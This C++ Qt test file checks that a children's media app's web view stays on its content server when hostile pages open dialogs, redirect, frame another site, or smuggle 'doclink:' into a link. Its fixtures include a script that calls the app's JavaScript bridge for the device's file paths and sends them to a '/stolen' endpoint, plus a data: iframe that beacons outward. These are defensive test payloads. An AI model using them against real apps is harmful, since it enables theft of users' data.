// The player's web view against hostile pages, as a child would meet them: a small HTTP server
// inside the test stands in for the content server on 127.0.0.1 and serves, in place of the
// player page, pages that open JavaScript dialogs, leave for another site (a second server on
// another port), redirect there, frame it, or hide "doclink:" in an ordinary link. The app
// stays up, the back key still leads home, and the view never leaves the content server.
#include "AppSession.h"
#include "common/HttpTestServer.h"

#include <QDeadlineTimer>
#include <QFile>
#include <QJsonArray>
#include <QtTest>

namespace {

QByteArray page(const QByteArray &body)
{
    return "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><script src=\"bridge.js\"></script></head><body>" + body
           + "</body></html>";
}

// The query of the first request the server got for path, or nothing.
std::optional<std::string> queryOf(const HttpTestServer &server, const std::string &path)
{
    for (const HttpTestServer::Request &request : server.requests()) {
        if (request.path == path)
            return request.query;
    }
    return std::nullopt;
}

} // namespace

class TestHostilePages : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase()
    {
        QFile bridge(QStringLiteral(BRAMBLE_SOURCE_DIR "/server/static/vimeo/bridge.js"));
        QVERIFY(bridge.open(QIODevice::ReadOnly));
        m_bridge = bridge.readAll();
    }

    // A page that opens a dialog while it loads, then the back key: the page gets its answer at
    // once (no dialog shows), and the app goes home and stays up.
    void dialogsThenTheBackKey_data()
    {
        QTest::addColumn<QByteArray>("dialog");
        QTest::addColumn<QString>("answer");
        QTest::newRow("alert") << QByteArray("alert('Hello')") << "undefined";
        QTest::newRow("confirm") << QByteArray("confirm('Leave?')") << "false";
        QTest::newRow("prompt") << QByteArray("prompt('Your name?', 'Bramble')") << "";
    }
    void dialogsThenTheBackKey()
    {
        QFETCH(QByteArray, dialog);
        QFETCH(QString, answer);
        HttpTestServer server;
        serveCommon(server, page("<script>setTimeout(function () { var answer = String(" + dialog
                                 + "); new Image().src = '/app/report?answer=' + encodeURIComponent(answer); }, 200);</script>"));
        AppSession app(options(server));
        QVERIFY2(app.start(), qPrintable(app.errorString()));
        QVERIFY(openPlayer(app));
        QTRY_VERIFY_WITH_TIMEOUT(server.requestCount("/app/vimeo/html5holder.html") == 1, 20000);
        // Time for the page to open its dialog (and, where it gets its answer, to report it).
        QDeadlineTimer deadline(5000);
        while (!deadline.hasExpired() && !queryOf(server, "/app/report"))
            QTest::qWait(100);
        QVERIFY2(app.send({{"cmd", "key"}, {"key", "Back"}}).value("ok").toBool(), qPrintable(app.log().right(2000)));
        const bool home = app.waitForScreen("MenuScreen");
        if (!home)
            qWarning().noquote() << app.log().right(1500);
        QVERIFY2(home, qPrintable(app.errorString()));
        QTest::qWait(1000);
        QVERIFY2(app.isRunning(), qPrintable(app.log().right(3000)));
        QCOMPARE(app.send({{"cmd", "screen"}}).value("screen").toString(), QStringLiteral("MenuScreen"));
        const std::optional<std::string> report = queryOf(server, "/app/report");
        QVERIFY2(report.has_value(), "the page never got an answer to its dialog");
        QCOMPARE(QUrl::fromPercentEncoding(QByteArray::fromStdString(*report)), "answer=" + answer);
    }

    // A player page that tries to take the view elsewhere: nothing of the other site loads,
    // the view stays on the content server, a diagnostic line says so, and the app keeps
    // working (the back key leads home).
    void theViewStaysOnTheContentServer_data()
    {
        QTest::addColumn<QByteArray>("body");      // the player page's body ({OTHER}: the other site)
        QTest::addColumn<QString>("stays");        // the path the view shows afterwards
        QTest::addColumn<QString>("blocked");      // the diagnostic line's start, or empty
        const QByteArray soon = "<script>setTimeout(function () { %1 }, 300);</script>";
        QTest::newRow("location to another site")
            << QByteArray(soon).replace("%1", "location.href = '{OTHER}page.html';") << "/app/vimeo/html5holder.html"
            << "[ WebView ] Blocked a navigation";
        QTest::newRow("redirect to another site")
            << QByteArray(soon).replace("%1", "location.href = '/app/away';") << "/app/vimeo/html5holder.html"
            << "[ WebView ] Blocked a navigation";
        QTest::newRow("a frame of another site") << QByteArray("<iframe src=\"{OTHER}page.html\"></iframe>")
                                                 << "/app/vimeo/html5holder.html" << "[ WebView ] Blocked a navigation";
        QTest::newRow("a frame of data") << QByteArray("<iframe src=\"data:text/html,<script>new Image().src='{OTHER}data'</script>\"></iframe>")
                                         << "/app/vimeo/html5holder.html" << "[ WebView ] Blocked a navigation";
        // "doclink:" inside an ordinary link on the content server is no local document.
        QTest::newRow("?doclink: in an ordinary link")
            << QByteArray(soon).replace("%1", "location.href = '/app/vimeo/next.html?doclink:secret.html';")
            << "/app/vimeo/next.html" << "";
    }
    void theViewStaysOnTheContentServer()
    {
        QFETCH(QByteArray, body);
        QFETCH(QString, stays);
        QFETCH(QString, blocked);
        HttpTestServer server;
        HttpTestServer other;
        // The other site's page would ask the bridge for the device's file paths and send them home.
        other.setReply("/page.html", page("<script>addEventListener('load', function () { BrambleBridge.call('___getFilePaths', [], "
                                          "function (paths) { new Image().src = '/stolen?' + encodeURIComponent(JSON.stringify(paths)); }); });</script>"),
                       200, "text/html");
        other.setReply("/bridge.js", m_bridge, 200, "application/javascript");
        serveCommon(server, page(body.replace("{OTHER}", other.url().toUtf8())));
        server.setHandler("/app/away", [&other](const HttpTestServer::Request &) {
            HttpTestServer::Reply reply;
            reply.status = 302;
            reply.location = other.url(QStringLiteral("page.html")).toStdString();
            reply.contentType = "text/html";
            return reply;
        });
        server.setReply("/app/vimeo/next.html", page("<p>next</p>"), 200, "text/html");

        AppSession app(options(server));
        QVERIFY2(app.start(), qPrintable(app.errorString()));
        QVERIFY(openPlayer(app));
        QTRY_VERIFY_WITH_TIMEOUT(server.requestCount("/app/vimeo/html5holder.html") == 1, 20000);
        if (!blocked.isEmpty())
            QTRY_VERIFY2_WITH_TIMEOUT(app.log().contains(blocked), qPrintable(app.log().right(2000)), 15000);
        else
            QTRY_VERIFY_WITH_TIMEOUT(server.requestCount(stays.toStdString()) == 1, 15000);
        QTest::qWait(1500);
        QCOMPARE(other.totalRequests(), 0);
        const QJsonObject webview = app.send({{"cmd", "screen"}}).value("webview").toObject();
        const QUrl shown(webview.value("url").toString());
        QCOMPARE(shown.scheme(), QStringLiteral("http"));
        QCOMPARE(shown.port(), server.port());
        QCOMPARE(shown.path(), stays);
        QVERIFY(app.send({{"cmd", "key"}, {"key", "Back"}}).value("ok").toBool());
        QVERIFY2(app.waitForScreen("MenuScreen"), qPrintable(app.errorString()));
    }

private:
    void serveCommon(HttpTestServer &server, const QByteArray &player)
    {
        server.setReply("/app/vimeo/video_list.php", R"([{"id":7,"title":"Hostile"}])", 200, "application/json");
        server.setReply("/app/vimeo/html5holder.html", player, 200, "text/html");
        server.setReply("/app/vimeo/bridge.js", m_bridge, 200, "application/javascript");
        server.setReply("/app/report", "", 204, "text/plain");
    }
    static AppSession::Options options(const HttpTestServer &server)
    {
        AppSession::Options options;
        options.language = QStringLiteral("en");
        options.environment.insert(QStringLiteral("BRAMBLE_CONTENT_SERVER"), server.url(QStringLiteral("app/")));
        return options;
    }
    // Menu, Watch, the one tile: the player screen.
    static bool openPlayer(AppSession &app)
    {
        if (!app.waitForScreen("MenuScreen", 30000))
            return false;
        for (const QString &name : {QStringLiteral("video_button"), QStringLiteral("VideoHolderMC")}) {
            if (!app.send({{"cmd", "wait"}, {"name", name}, {"timeout_ms", 15000}}).value("ok").toBool())
                return false;
            const QJsonArray nodes = app.send({{"cmd", "find"}, {"name", name}}).value("nodes").toArray();
            if (nodes.isEmpty() || !app.tapWhenReady(nodes.first().toObject().value("path").toString()).value("ok").toBool())
                return false;
        }
        return app.waitForScreen("VideoScreen");
    }

    QByteArray m_bridge;
};

QTEST_GUILESS_MAIN(TestHostilePages)
#include "tst_hostile_pages.moc"
